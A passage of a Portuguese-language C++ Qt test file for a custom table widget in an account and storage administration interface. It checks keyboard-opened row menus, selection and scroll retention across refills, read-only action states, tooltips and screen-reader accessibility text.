    void menuNoTemaEAcessivel()
    {
        QFETCH(int, variante);
        Tema::instancia()->definirVariante(Tema::Variante(variante));
        Contas contas;
        QVERIFY(contas.mostrar());
        contas.tabela.setFocus();
        contas.tabela.selecionarLinha(0);
        QTest::keyClick(&contas.tabela, Qt::Key_F10, Qt::ShiftModifier);
        QTRY_VERIFY(qobject_cast<QMenu*>(QApplication::activePopupWidget()));
        auto* menu = qobject_cast<QMenu*>(QApplication::activePopupWidget());
        QTRY_VERIFY(menu->isVisible() && menu->width() > 0);
        QCOMPARE(menu->styleSheet(), Tema::instancia()->folhaDoMenu());
        // Its background is the theme's, not the platform's.
        const QImage imagem = menu->grab().toImage();
        const QColor fundo = imagem.pixelColor(imagem.width() - 3, imagem.height() - 3);
        const QColor esperado = variante == Tema::Claro ? QColor(255, 255, 255) : Tema::instancia()->painel();
        QCOMPARE(fundo.name(), esperado.name());

        QAccessibleInterface* acessivel = QAccessible::queryAccessibleInterface(menu);
        QVERIFY(acessivel);
        QCOMPARE(acessivel->role(), QAccessible::PopupMenu);
        QCOMPARE(acessivel->childCount(), 4);
        QCOMPARE(acessivel->child(0)->role(), QAccessible::MenuItem);
        QCOMPARE(acessivel->child(0)->text(QAccessible::Name), QStringLiteral("Editar esta conta (joana)"));
        QCOMPARE(acessivel->child(3)->text(QAccessible::Name), QStringLiteral("Liberar a conta (joana)"));
        menu->close();
        QTRY_VERIFY(!QApplication::activePopupWidget());
    }

    // Opened by the keyboard: the Menu key and Shift+F10 on the current row,
    // chosen (selected) or only where the keys are (the focus came back to
    // the table), also right after the rows were read again (a refresh
    // resets the model and, with it, Qt's current cell), whether the row
    // kept its place or moved.
    void menuPeloTeclado_data()
    {
        QTest::addColumn<int>("tecla");
        QTest::addColumn<int>("modificadores");
        QTest::addColumn<bool>("selecionada");
        QTest::addColumn<QStringList>("relidas");
        const QStringList nenhuma;
        const QStringList mesmas{QStringLiteral("joana"), QStringLiteral("pedro"), QStringLiteral("rui")};
        const QStringList outraOrdem{QStringLiteral("rui"), QStringLiteral("ana"), QStringLiteral("joana")};
        QTest::newRow("Menu") << int(Qt::Key_Menu) << int(Qt::NoModifier) << true << nenhuma;
        QTest::newRow("Shift+F10") << int(Qt::Key_F10) << int(Qt::ShiftModifier) << true << nenhuma;
        QTest::newRow("Menu, relida") << int(Qt::Key_Menu) << int(Qt::NoModifier) << true << mesmas;
        QTest::newRow("Menu, só o foco") << int(Qt::Key_Menu) << int(Qt::NoModifier) << false << nenhuma;
        QTest::newRow("Menu, só o foco, relida") << int(Qt::Key_Menu) << int(Qt::NoModifier) << false << mesmas;
        QTest::newRow("Shift+F10, só o foco, relida em outra ordem")
            << int(Qt::Key_F10) << int(Qt::ShiftModifier) << false << outraOrdem;
    }
    void menuPeloTeclado()
    {
        QFETCH(int, tecla);
        QFETCH(int, modificadores);
        QFETCH(bool, selecionada);
        QFETCH(QStringList, relidas);
        Contas contas;
        QVERIFY(contas.mostrar());
        contas.tabela.setFocus();
        if (selecionada)
            contas.tabela.selecionarLinha(2);
        else
            contas.tabela.selectionModel()->setCurrentIndex(contas.tabela.model()->index(2, 0),
                                                            QItemSelectionModel::NoUpdate);
        if (!relidas.isEmpty())
            contas.preencher(relidas);
        QTest::keyClick(&contas.tabela, Qt::Key(tecla), Qt::KeyboardModifiers(modificadores));
        QTRY_VERIFY(qobject_cast<QMenu*>(QApplication::activePopupWidget()));
        auto* menu = qobject_cast<QMenu*>(QApplication::activePopupWidget());
        QCOMPARE(menu->actions().first()->text(), QStringLiteral("Editar esta conta (rui)"));
        menu->actions().at(1)->trigger();
        QCOMPARE(contas.feitas, QStringList{QStringLiteral("remover rui")});
        menu->close();
        QTRY_VERIFY(!QApplication::activePopupWidget());
    }

    // After a change of the user's, the record it created is the current and
    // selected row, in view, wherever the read puts it; a refill with no
    // change before it (a re-read every few seconds) leaves the keys where
    // they were, new rows or not.
    void linhaCriadaFicaAtual_data()
    {
        QTest::addColumn<bool>("mudanca");
        QTest::addColumn<int>("novaEm");
        QTest::newRow("criada no fim") << true << 40;
        QTest::newRow("criada no meio") << true << 25;
        QTest::newRow("criada no começo") << true << 0;
        QTest::newRow("sem mudança") << false << 40;
    }
    void linhaCriadaFicaAtual()
    {
        QFETCH(bool, mudanca);
        QFETCH(int, novaEm);
        QWidget quadro;
        auto* caixa = new QVBoxLayout(&quadro);
        auto* tabela = new TabelaCyber(&quadro);
        caixa->addWidget(tabela);
        tabela->setColumnCount(2);
        tabela->setHorizontalHeaderLabels({QStringLiteral("CONTA"), QStringLiteral("HOST")});
        QList<LinhaDaTabela> linhas = linhasDaTabela(40, QStringLiteral("conta"));
        tabela->preencherEmLote(linhas);
        quadro.resize(600, 260);
        quadro.show();
        QVERIFY(QTest::qWaitForWindowExposed(&quadro));
        tabela->setFocus();
        tabela->selecionarLinha(0);
        QVERIFY(tabela->rowAt(tabela->viewport()->height() - 1) < novaEm || novaEm == 0);

        if (mudanca)
            leituraDaTabela::marcarMudanca(&quadro);
        LinhaDaTabela nova;
        nova.textos = {QStringLiteral("n10app"), QStringLiteral("%")};
        linhas.insert(novaEm, nova);
        tabela->preencherEmLote(linhas);

        const int esperada = mudanca ? novaEm : 0;
        QCOMPARE(tabela->currentIndex().row(), esperada);
        QCOMPARE(tabela->linhaSelecionada(), esperada);
        const QRect lugar = tabela->visualRect(tabela->model()->index(esperada, 0));
        QVERIFY2(tabela->viewport()->rect().contains(lugar.center()), qPrintable(QString::number(lugar.top())));
        // The next refill, with no change before it, keeps the same record.
        linhas.prepend(nova);
        linhas.first().textos = {QStringLiteral("zz-outra"), QStringLiteral("%")};
        tabela->preencherEmLote(linhas);
        QCOMPARE(tabela->texto(tabela->currentIndex().row(), 0),
                 mudanca ? QStringLiteral("n10app") : QStringLiteral("conta0"));
    }

    // Under the mouse an action lights up, pressed it darkens, as the
    // buttons did; a disabled one does neither.
    void sobreEPressionada_data()
    {
        QTest::addColumn<bool>("pode");
        QTest::newRow("habilitada") << true;
        QTest::newRow("desabilitada") << false;
    }
    void sobreEPressionada()
    {
        QFETCH(bool, pode);
        Contas contas(pode);
        QVERIFY(contas.mostrar());
        QWidget* vista = contas.tabela.viewport();
        const QRect lugar = contas.tabela.retanguloDaAcao(1, QStringLiteral("remover"));
        const QImage parada = vista->grab(lugar).toImage();
        QTest::mouseMove(vista, lugar.center());
        QTRY_COMPARE(vista->grab(lugar).toImage() != parada, pode);
        const QImage sobre = vista->grab(lugar).toImage();
        QTest::mousePress(vista, Qt::LeftButton, Qt::NoModifier, lugar.center());
        QCOMPARE(vista->grab(lugar).toImage() != sobre, pode);
        // Released away from it: nothing runs, the look comes back.
        const QRect outra = contas.tabela.retanguloDaAcao(2, QStringLiteral("editar"));
        QTest::mouseMove(vista, outra.center());
        QTest::mouseRelease(vista, Qt::LeftButton, Qt::NoModifier, outra.center());
        QTRY_COMPARE(vista->grab(lugar).toImage(), parada);
        QCOMPARE(contas.feitas, QStringList());
    }

    // A read-only session: every action painted dimmed, its click and its
    // menu entry do nothing, and its tooltip says which action and why.
    void somenteLeitura()
    {
        Contas contas(false);
        QVERIFY(contas.mostrar());
        const std::optional<AcaoDaLinha> remover = contas.tabela.acao(0, QStringLiteral("remover"));
        QVERIFY(remover);
        QVERIFY(!remover->habilitada);
        QCOMPARE(remover->dica, QStringLiteral("Remover: sua sessão é somente leitura."));
        QCOMPARE(contas.tabela.acao(0, QStringLiteral("Senha"))->dica,
                 QStringLiteral("Senha: sua sessão é somente leitura."));
        QCOMPARE(contas.tabela.acao(0, QStringLiteral("caixa"))->dica,
                 QStringLiteral("Liberar a conta: sua sessão é somente leitura."));

        for (const QString& chave :
             {QStringLiteral("editar"), QStringLiteral("remover"), QStringLiteral("Senha"), QStringLiteral("caixa")}) {
            QVERIFY(zuna::teste::acionarNaTabela(&contas.tabela, 0, chave));  // clicked...
            QVERIFY(!zuna::teste::acionarPeloMenu(&contas.tabela, 0, chave)); // ...the entry is disabled
            QVERIFY(!contas.tabela.acionar(0, chave));
        }
        std::unique_ptr<QMenu> menu(contas.tabela.menuDaLinha(0));
        for (QAction* a : menu->actions()) {
            QVERIFY(!a->isEnabled());
            a->trigger(); // even forced, nothing runs
        }
        // Enter does not run a disabled main action either.
        contas.tabela.setFocus();
        contas.tabela.selecionarLinha(0);
        QTest::keyClick(&contas.tabela, Qt::Key_Return);
        QCOMPARE(contas.feitas, QStringList());

        // The tooltip over the painted button.
        const QRect lugar = contas.tabela.retanguloDaAcao(0, QStringLiteral("remover"));
        QHelpEvent ajuda(QEvent::ToolTip, lugar.center(), contas.tabela.viewport()->mapToGlobal(lugar.center()));
        QApplication::sendEvent(contas.tabela.viewport(), &ajuda);
        QTRY_COMPARE(QToolTip::text(), QStringLiteral("Remover: sua sessão é somente leitura."));
        QToolTip::hideText();

        // Disabled pixels are dimmer than enabled ones.
        Contas habilitadas(true);
        QVERIFY(habilitadas.mostrar());
        const QRect outro = habilitadas.tabela.retanguloDaAcao(0, QStringLiteral("remover"));
        QVERIFY(contas.tabela.viewport()->grab(lugar).toImage()
                != habilitadas.tabela.viewport()->grab(outro).toImage());
    }

    // An enabled action's tooltip names its row.
    void dicaComALinha()
    {
        Contas contas;
        QVERIFY(contas.mostrar());
        const QRect lugar = contas.tabela.retanguloDaAcao(1, QStringLiteral("remover"));
        QHelpEvent ajuda(QEvent::ToolTip, lugar.center(), contas.tabela.viewport()->mapToGlobal(lugar.center()));
        QApplication::sendEvent(contas.tabela.viewport(), &ajuda);
        QTRY_COMPARE(QToolTip::text(), QStringLiteral("Remover esta conta (pedro)"));
        QToolTip::hideText();
    }

    // Selection and scroll position survive a refill; the row is found by
    // its key wherever it moved, and a row that is gone leaves none selected.
    void selecaoERolagem_data()
    {
        QTest::addColumn<bool>("chavePropria");
        QTest::addColumn<int>("inseridasAntes");
        QTest::addColumn<bool>("somePelaChave");
        QTest::newRow("mesmo lugar") << false << 0 << false;
        QTest::newRow("andou para baixo") << false << 5 << false;
        QTest::newRow("chave própria") << true << 3 << false;
        QTest::newRow("a linha sumiu") << false << 0 << true;
    }
    void selecaoERolagem()
    {
        QFETCH(bool, chavePropria);
        QFETCH(int, inseridasAntes);
        QFETCH(bool, somePelaChave);
        TabelaCyber t;
        t.setColumnCount(2);
        t.resize(500, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        // With its own key the row is known by its second text: the first
        // changes across the refill.
        const QString prefixoNovo = chavePropria ? QStringLiteral("n") : QStringLiteral("l");
        if (chavePropria)
            t.definirChaveDaLinha([&t](int linha) { return t.texto(linha, 1); });
        t.preencherEmLote(linhasDaTabela(1000));
        t.selecionarLinha(500);
        t.verticalScrollBar()->setValue(480);
        QCoreApplication::processEvents();
        const int rolagem = t.verticalScrollBar()->value();
        QVERIFY(rolagem > 0);

        QList<LinhaDaTabela> novas = linhasDaTabela(inseridasAntes, QStringLiteral("x"), 5000);
        QList<LinhaDaTabela> resto = linhasDaTabela(1000, prefixoNovo);
        if (somePelaChave)
            resto.removeAt(500);
        novas += resto;
        t.preencherEmLote(novas);
        QCOMPARE(t.verticalScrollBar()->value(), rolagem);
        if (somePelaChave) {
            QCOMPARE(t.linhaSelecionada(), -1);
            return;
        }
        QCOMPARE(t.linhaSelecionada(), 500 + inseridasAntes);
        QCOMPARE(t.texto(t.linhaSelecionada(), 1), QStringLiteral("b500"));
        // Again: the kept selection's key is the one to keep.
        t.preencherEmLote(linhasDaTabela(1000, prefixoNovo));
        QCOMPARE(t.linhaSelecionada(), 500);
    }

    // A long list lets go of its rows when its screen is left (the screen
    // reads it again on return) and the refill comes back to the same row and
    // place; a short one, or a table that keeps what it shows, keeps its rows.
    void soltaAoSair_data()
    {
        QTest::addColumn<int>("aPartirDe");
        QTest::addColumn<int>("linhas");
        QTest::addColumn<bool>("solta");
        QTest::newRow("longa") << 1500 << 2000 << true;
        QTest::newRow("curta") << 1500 << 1000 << false;
        QTest::newRow("guarda o que mostra") << 0 << 2000 << false;
    }
    void soltaAoSair()
    {
        QFETCH(int, aPartirDe);
        QFETCH(int, linhas);
        QFETCH(bool, solta);
        Tela tela(QStringLiteral("lista"), QStringLiteral("Lista"), nullptr);
        tela.resize(500, 300);
        auto* t = new TabelaCyber(&tela);
        t->resize(500, 300);
        t->setColumnCount(2);
        t->soltarAoSair(aPartirDe);
        tela.show();
        QVERIFY(QTest::qWaitForWindowExposed(&tela));
        t->preencherEmLote(linhasDaTabela(linhas));
        t->selecionarLinha(700);
        t->verticalScrollBar()->setValue(650);
        QCoreApplication::processEvents();
        const int rolagem = t->verticalScrollBar()->value();
        QVERIFY(rolagem > 0);

        tela.sair();
        QCOMPARE(t->rowCount(), solta ? 0 : linhas);
        QCOMPARE(t->lendo(), solta);

        tela.entrar();
        if (solta)
            t->preencherEmLote(linhasDaTabela(linhas));
        QCOMPARE(t->linhaSelecionada(), 700);
        QCOMPARE(t->verticalScrollBar()->value(), rolagem);
    }

    // A list let go is let go whole: the rows, what the row functions
    // captured and the records the page keeps beside them, with `depois` for
    // any other holder. A page that reads its list on each visit of its tab
    // lets go on leaving the tab; one read when the screen is shown, only on
    // leaving the screen.
    void soltaAListaInteira()
    {
        struct Pagina : zuna::PaginaDeAba {
            TabelaCyber* tabela = new TabelaCyber(this);
            int geracao = 0;
            QList<int> mostrados;
            int soltas = 0;
            explicit Pagina(TabelaCyber::Soltar quando)
            {
                tabela->setColumnCount(3);
                tabela->resize(500, 300);
                zuna::tabelaEmLote::soltarAoSair(
                    tabela, this, geracao, mostrados, [this] { ++soltas; }, quando);
            }
            void encher(const QList<int>& registros)
            {
                mostrados = registros;
                tabela->definirChaveDaLinha([registros](int l) { return QString::number(registros.value(l)); });
                tabela->definirSelos(1, [registros](int l) {
                    return QList<SeloDaCelula>{{QString::number(registros.value(l)), Selo::Ok, {}}};
                });
                tabela->definirAcoes(2, [registros](int l) {
                    return QList<AcaoDaLinha>{
                        AcaoDaLinha::icone(QStringLiteral("lixo"), QString::number(registros.value(l)), true, [] {})};
                });
                tabela->preencherEmLote(linhasDaTabela(int(registros.size())));
            }
        };
        const auto registros = [](int n) {
            QList<int> r;
            for (int i = 0; i < n; ++i)
                r.append(i);
            return r;
        };
        // Whether nothing but `copia` holds its records once the pool has let go.
        const auto soSobrou = [](QList<int>& copia) {
            QThreadPool::globalInstance()->waitForDone();
            return copia.isDetached();
        };

        Tela tela(QStringLiteral("lista"), QStringLiteral("Lista"), nullptr);
        auto* abas = new zuna::Abas(&tela);
        auto* porAba = new Pagina(TabelaCyber::Soltar::AoDeixarAAba);
        auto* porTela = new Pagina(TabelaCyber::Soltar::AoDeixarATela);
        auto* curta = new Pagina(TabelaCyber::Soltar::AoDeixarAAba);
        abas->acrescentar(QStringLiteral("a"), QStringLiteral("A"), porAba);
        abas->acrescentar(QStringLiteral("b"), QStringLiteral("B"), porTela);
        abas->acrescentar(QStringLiteral("c"), QStringLiteral("C"), curta);
        tela.usarAbas(abas);
        abas->mostrar(QStringLiteral("a"));
        tela.entrar();

        QList<int> copiaA = registros(TabelaCyber::kListaLonga);
        QList<int> copiaB = registros(TabelaCyber::kListaLonga);
        QList<int> copiaC = registros(TabelaCyber::kListaLonga - 1);
        porAba->encher(copiaA);
        porTela->encher(copiaB);
        curta->encher(copiaC);
        porAba->tabela->selecionarLinha(1500);
        QVERIFY(!copiaA.isDetached());

        // Leaving tab A lets go of A's list, not of B's (read with the screen).
        const int geracaoAntes = porAba->geracao;
        abas->mostrar(QStringLiteral("b"));
        QCOMPARE(porAba->tabela->rowCount(), 0);
        QVERIFY(porAba->tabela->lendo());
        QVERIFY(porAba->mostrados.isEmpty());
        QCOMPARE(porAba->soltas, 1);
        QVERIFY(porAba->geracao != geracaoAntes); // a build on its way shows nothing
        QVERIFY(soSobrou(copiaA));
        abas->mostrar(QStringLiteral("c"));
        QCOMPARE(porTela->tabela->rowCount(), TabelaCyber::kListaLonga);
        QCOMPARE(porTela->soltas, 0);

        // Leaving the screen lets go of B's; a list under the threshold stays.
        tela.sair();
        QCOMPARE(porTela->tabela->rowCount(), 0);
        QCOMPARE(porTela->soltas, 1);
        QVERIFY(soSobrou(copiaB));
        QCOMPARE(curta->tabela->rowCount(), TabelaCyber::kListaLonga - 1);
        QCOMPARE(curta->soltas, 0);
        QVERIFY(!soSobrou(copiaC));

        // The next fill brings back the row selected, its badges and actions.
        porAba->encher(copiaA);
        QCOMPARE(porAba->tabela->linhaSelecionada(), 1500);
        QCOMPARE(porAba->tabela->selos(1500, 1).value(0).texto, QStringLiteral("1500"));
        QCOMPARE(porAba->tabela->acoes(1500).size(), 1);
    }

    // A long list whose read was on its way when its screen was left comes
    // into a hidden table: it is let go once the fill is over. Once the
    // screen is shown again, a fill stays, its rows as tall as the screen
    // set them.
    void soltaOQueChegaDepoisDeSair()
    {
        Tela tela(QStringLiteral("lista"), QStringLiteral("Lista"), nullptr);
        auto* t = new TabelaCyber(&tela);
        t->setColumnCount(2);
        t->verticalHeader()->setDefaultSectionSize(41);
        t->soltarAoSair(TabelaCyber::kListaLonga);
        QSignalSpy soltas(t, &TabelaCyber::listaSolta);
        tela.sair(); // still reading: nothing to let go yet
        QCOMPARE(soltas.count(), 0);

        t->preencherEmLote(linhasDaTabela(TabelaCyber::kListaLonga));
        QCOMPARE(t->rowCount(), TabelaCyber::kListaLonga); // the screen finishes its fill first
        QTRY_COMPARE(soltas.count(), 1);
        QCOMPARE(t->rowCount(), 0);
        QVERIFY(t->lendo());

        tela.entrar();
        t->preencherEmLote(linhasDaTabela(TabelaCyber::kListaLonga));
        QCoreApplication::processEvents();
        QCOMPARE(t->rowCount(), TabelaCyber::kListaLonga);
        QCOMPARE(soltas.count(), 1);
        QCOMPARE(t->rowHeight(TabelaCyber::kListaLonga - 1), 41);
        QVERIFY(t->verticalHeader()->isHidden());
        QCOMPARE(t->rowAt(41 * 3 + 1), 3);
    }

    // Assistive technology reads every row and cell with its text: badges
    // and actions included, each action in its own words with the row's
    // name, as the row's menu says it (never the icon's word), and a switch
    // with the state its tick shows.
    void acessibilidade()
    {
        Contas contas;
        QVERIFY(contas.mostrar());
        QAccessibleInterface* tabela = QAccessible::queryAccessibleInterface(&contas.tabela);
        QVERIFY(tabela);
        QAccessibleTableInterface* grade = tabela->tableInterface();
        QVERIFY(grade);
        QCOMPARE(grade->rowCount(), 3);
        QCOMPARE(grade->columnCount(), 3);
        const auto acoesDe = [](const char* conta, const char* caixa) {
            return QStringLiteral(
                       "Editar esta conta (%1), Remover esta conta (%1), Senha (%1), Liberar a conta (%1): %2")
                .arg(QLatin1String(conta), QString::fromUtf8(caixa));
        };
        const QStringList esperados[3] = {
            {QStringLiteral("joana"), QStringLiteral("LIBERADA"), acoesDe("joana", "marcado")},
            {QStringLiteral("pedro"), QStringLiteral("BLOQUEADA"), acoesDe("pedro", "não marcado")},
            {QStringLiteral("rui"), QStringLiteral("LIBERADA"), acoesDe("rui", "marcado")},
        };
        for (int r = 0; r < 3; ++r)
            for (int c = 0; c < 3; ++c) {
                QAccessibleInterface* celula = grade->cellAt(r, c);
                QVERIFY(celula);
                QCOMPARE(celula->text(QAccessible::Name), esperados[r].at(c));
            }
        QCOMPARE(grade->columnDescription(0), QStringLiteral("CONTA"));
    }

    // A badge is read with what its colour says, as its hint words it.
    void seloLidoComSeuNivel_data()
    {
        QTest::addColumn<QString>("texto");
        QTest::addColumn<QString>("dica");
        QTest::addColumn<QString>("lido");
        QTest::newRow("sem dica") << "NO AR"
                                  << ""
                                  << "NO AR";
        QTest::newRow("dica igual ao texto") << "NO AR"
                                             << "no ar"
                                             << "NO AR";
        QTest::newRow("dica que começa pelo texto") << "Web"
                                                    << "Web: entra, mas só vê"
                                                    << "Web: entra, mas só vê";
        QTest::newRow("dica que diz mais") << "BOX"
                                           << "não entra por aqui"
                                           << "BOX: não entra por aqui";
    }
    void seloLidoComSeuNivel()
    {
        QFETCH(QString, texto);
        QFETCH(QString, dica);
        QFETCH(QString, lido);
        TabelaCyber t;
        t.setColumnCount(2);
        t.definirSelos(1, [texto, dica](int) { return QList<SeloDaCelula>{{texto, Selo::Atencao, dica}}; });
        t.preencherEmLote({LinhaDaTabela{{QStringLiteral("ana"), QStringLiteral("conta")}}});
        QAccessibleInterface* tabela = QAccessible::queryAccessibleInterface(&t);
        QVERIFY(tabela && tabela->tableInterface());
        QAccessibleInterface* celula = tabela->tableInterface()->cellAt(0, 1);
        QVERIFY(celula);
        QCOMPARE(celula->text(QAccessible::Name), QStringLiteral("conta, ") + lido);
        QCOMPARE(t.model()->index(0, 1).data().toString(), QStringLiteral("conta, ") + texto); // painted: the text
    }

    // The focus that comes back to a table (a dialog closed, an order done,
    // a refill that lost the current cell) lands on a cell a screen reader
    // hears something on: a row with no badge is heard by its name.
    void focoVoltaParaCelulaQueFala_data()
    {
        QTest::addColumn<int>("linhaAtual"); // -1: no current cell
        QTest::addColumn<int>("colunaAtual");
        QTest::addColumn<int>("motivo");
        QTest::addColumn<int>("colunaEsperada");
        QTest::addColumn<QString>("ouvido");
        QTest::newRow("sem célula atual, volta de um diálogo")
            << -1 << 0 << int(Qt::ActiveWindowFocusReason) << 1 << "ana";
        QTest::newRow("selo vazio, foco estacionado devolvido") << 0 << 0 << int(Qt::OtherFocusReason) << 1 << "ana";
        QTest::newRow("selo vazio, pelo Tab") << 0 << 0 << int(Qt::TabFocusReason) << 1 << "ana";
        QTest::newRow("selo com texto fica") << 1 << 0 << int(Qt::OtherFocusReason) << 0 << "ADMIN";
        QTest::newRow("nome fica") << 1 << 1 << int(Qt::OtherFocusReason) << 1 << "bia";
    }
    void focoVoltaParaCelulaQueFala()
    {
        QFETCH(int, linhaAtual);
        QFETCH(int, colunaAtual);
        QFETCH(int, motivo);
        QFETCH(int, colunaEsperada);
        QFETCH(QString, ouvido);
        QWidget janela;
        auto* caixa = new QVBoxLayout(&janela);
        auto* outro = new QLineEdit;
        auto* t = new TabelaCyber;
        caixa->addWidget(outro);
        caixa->addWidget(t);
        t->setColumnCount(2);
        t->definirColunaDoNome(1);
        t->definirTipoDaColuna(0, TipoDeColuna::Selos);
        t->definirSelos(0, [](int linha) {
            return linha == 1 ? QList<SeloDaCelula>{{QStringLiteral("ADMIN"), Selo::Atencao, QString()}}
                              : QList<SeloDaCelula>{};
        });
        t->preencherEmLote(
            {LinhaDaTabela{{QString(), QStringLiteral("ana")}}, LinhaDaTabela{{QString(), QStringLiteral("bia")}}});
        janela.resize(500, 300);
        janela.show();
        QVERIFY(QTest::qWaitForWindowExposed(&janela));
        QApplication::setActiveWindow(&janela);
        outro->setFocus();
        QTRY_VERIFY(outro->hasFocus());
        t->selectionModel()->setCurrentIndex(
            linhaAtual < 0 ? QModelIndex() : t->model()->index(linhaAtual, colunaAtual), QItemSelectionModel::NoUpdate);
        t->setFocus(Qt::FocusReason(motivo));
        QTRY_VERIFY(t->hasFocus());
        QCOMPARE(t->currentIndex().column(), colunaEsperada);
        QAccessibleInterface* tabela = QAccessible::queryAccessibleInterface(t);
        QVERIFY(tabela);
        QAccessibleInterface* foco = tabela->focusChild();
        QVERIFY(foco);
        QVERIFY2(foco->text(QAccessible::Name).contains(ouvido), qPrintable(foco->text(QAccessible::Name)));
    }

    // An icon that stands for a screen's own action (the pause icon for
    // blocking an account) is read by what the action does, the words of its
    // menu entry, never by the icon's word.
    void acaoPintadaLidaPorSuasPalavras_data()
    {
        QTest::addColumn<bool>("pode");
        QTest::addColumn<QString>("esperado");
        QTest::newRow("pode alterar") << true << QStringLiteral("Bloquear esta conta (ana)");
        QTest::newRow("somente leitura") << false << QStringLiteral("Bloquear esta conta (ana)");
    }
    void acaoPintadaLidaPorSuasPalavras()
    {
        QFETCH(bool, pode);
        QFETCH(QString, esperado);
        TabelaCyber t;
        t.setColumnCount(2);
        LinhaDaTabela l;
        l.textos = {QStringLiteral("ana")};
        t.definirAcoes(1, [pode](int) {
            AcaoDaLinha a = AcaoDaLinha::icone(QStringLiteral("parar"), QStringLiteral("esta conta"), pode, {});
            a.oQueFaz = QStringLiteral("Bloquear esta conta");
            if (pode)
                a.dica = a.oQueFaz;
            return QList<AcaoDaLinha>{a};
        });
        t.preencherEmLote({l});
        const QString falado = t.model()->index(0, 1).data(Qt::AccessibleTextRole).toString();
        QCOMPARE(falado, esperado);
        QVERIFY(!falado.contains(QLatin1String("Desligar")));
        QMenu* menu = t.menuDaLinha(0, &t);
        QCOMPARE(menu->actions().constFirst()->text(), esperado);
        delete menu;
    }

    // A text button is heard and listed by the word it shows, with the row's
    // name; its hint is its description (read after it, the menu entry's
    // tooltip). Words that start with its own word are kept whole.
    void botaoDeTextoDitoPelaPalavraQueMostra_data()
    {
        QTest::addColumn<QString>("texto");
        QTest::addColumn<QString>("dica");
        QTest::addColumn<QString>("esperado");
        QTest::newRow("dica de outras palavras") << "Ajustar"
                                                 << "Compressão, cota e as outras propriedades"
                                                 << "Ajustar (dados/x)";
        QTest::newRow("dica em maiúsculas") << "Cortar energia"
                                            << "CORTA A ENERGIA na hora — como puxar o cabo da tomada"
                                            << "Cortar energia (dados/x)";
        QTest::newRow("palavra em minúsculas") << "dar endereço"
                                               << "acrescenta um endereço de rede neste equipamento"
                                               << "dar endereço (dados/x)";
        QTest::newRow("dica que começa pela palavra") << "Senha"
                                                      << "Senha nova para esta conta"
                                                      << "Senha nova para esta conta (dados/x)";
        QTest::newRow("sem dica") << "Destruir"
                                  << ""
                                  << "Destruir (dados/x)";
    }
    void botaoDeTextoDitoPelaPalavraQueMostra()
    {
        QFETCH(QString, texto);
        QFETCH(QString, dica);
        QFETCH(QString, esperado);
        TabelaCyber t;
        t.setColumnCount(2);
        LinhaDaTabela l;
        l.textos = {QStringLiteral("dados/x")};
        t.definirAcoes(1, [texto, dica](int) {
            AcaoDaLinha a = AcaoDaLinha::botao(texto, BotaoCyber::Neutra, true, [] {});
            a.dica = dica;
            return QList<AcaoDaLinha>{a};
        });
        t.preencherEmLote({l});
        const QModelIndex celula = t.model()->index(0, 1);
        QCOMPARE(celula.data(Qt::AccessibleTextRole).toString(), esperado);
        QCOMPARE(celula.data(Qt::AccessibleDescriptionRole).toString(), dica);
        QMenu* menu = t.menuDaLinha(0, &t);
        QCOMPARE(menu->actions().constFirst()->text(), esperado);
        if (!dica.isEmpty() && !esperado.startsWith(dica))
            QCOMPARE(menu->actions().constFirst()->statusTip(), dica);
        delete menu;
    }

    // A mark after a cell's text shows its sign, is read by its words in
    // the sign's place (badges after it) and says what it means in the
    // cell's tooltip, after the cell's own; the table gives it back whole.
    // A path column too narrow for its paths cuts each where its row
    // differs from the others: snapshots of datasets that differ in the
    // middle read apart, each with its end; paths that differ at their end
    // keep the usual cut at the start.
    void caminhosCortadosOndeDiferem_data()
    {
        QTest::addColumn<QStringList>("caminhos");
        QTest::addColumn<QStringList>("partes"); // what each row's cut keeps, row by row
        // "pagar-2024" and "receber-2024" end alike for longer than the
        // column shows: each keeps the component that tells them apart;
        // "…2025@…" ends like no other, cut at its start.
        const QString base = QStringLiteral("tank/dados/departamentos/financeiro/contas-a-");
        QTest::newRow("diferem no meio")
            << QStringList{base + QStringLiteral("pagar-2024@autosnap-diario-2026-12-01_03.00"),
                           base + QStringLiteral("receber-2024@autosnap-diario-2026-12-01_03.00"),
                           base + QStringLiteral("pagar-2025@autosnap-diario-2026-12-01_03.00")}
            << QStringList{QStringLiteral("pagar-2024"), QStringLiteral("receber"), QStringLiteral("2025")};
        QTest::newRow("diferem no fim")
            << QStringList{base + QStringLiteral("pagar-2024@autosnap-diario-2026-12-01_03.00"),
                           base + QStringLiteral("pagar-2024@autosnap-diario-2026-12-02_03.00")}
            << QStringList{QStringLiteral("01_03.00"), QStringLiteral("02_03.00")};
    }
    void caminhosCortadosOndeDiferem()
    {
        QFETCH(QStringList, caminhos);
        QFETCH(QStringList, partes);
        TabelaCyber t;
        t.setColumnCount(1);
        t.definirTipoDaColuna(0, TipoDeColuna::Caminho);
        QList<LinhaDaTabela> linhas;
        for (const QString& c : std::as_const(caminhos)) {
            LinhaDaTabela l;
            l.textos = {c};
            linhas << l;
        }
        t.preencherEmLote(linhas);
        t.definirLarguraMaxima(0, 240); // narrower than every path
        t.resize(300, 200);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QSet<QString> vistos;
        for (int l = 0; l < caminhos.size(); ++l) {
            QVERIFY(t.textoCortado(l, 0));
            const QString mostrado = t.textoNaCelula(l, 0);
            QVERIFY2(mostrado.contains(partes.at(l)), qPrintable(mostrado));
            QVERIFY2(mostrado.endsWith(QStringLiteral("03.00")), qPrintable(mostrado));
            vistos.insert(mostrado);
        }
        QCOMPARE(vistos.size(), caminhos.size());
    }

    void marcaSeExplica_data()
    {
        QTest::addColumn<int>("coluna");
        QTest::addColumn<QString>("dicaPropria");
        QTest::addColumn<QString>("mostrado");
        QTest::addColumn<QString>("lido");
        QTest::addColumn<QString>("dica");
        const MarcaDaCelula fora = marcaForaDeVigor(QStringLiteral("esta regra"), QStringLiteral("APLICAR a põe."));
        QTest::newRow("número") << 0 << QString() << QStringLiteral("3  20360!")
                                << QStringLiteral("3  20360, ainda não está valendo")
                                << QStringLiteral("3  20360\n") + fora.dica;
        QTest::newRow("com dica própria")
            << 0 << QStringLiteral("regra 20360") << QStringLiteral("3  20360!")
            << QStringLiteral("3  20360, ainda não está valendo") << QStringLiteral("regra 20360\n") + fora.dica;
        QTest::newRow("com selos") << 1 << QString() << QStringLiteral("web  *")
                                   << QStringLiteral("web, com rajada gravadas sem efeito, NO AR")
                                   << QStringLiteral("web\n\u201c*\u201d depois do nome: guardada, não aplicada.");
    }
    void marcaSeExplica()
    {
        QFETCH(int, coluna);
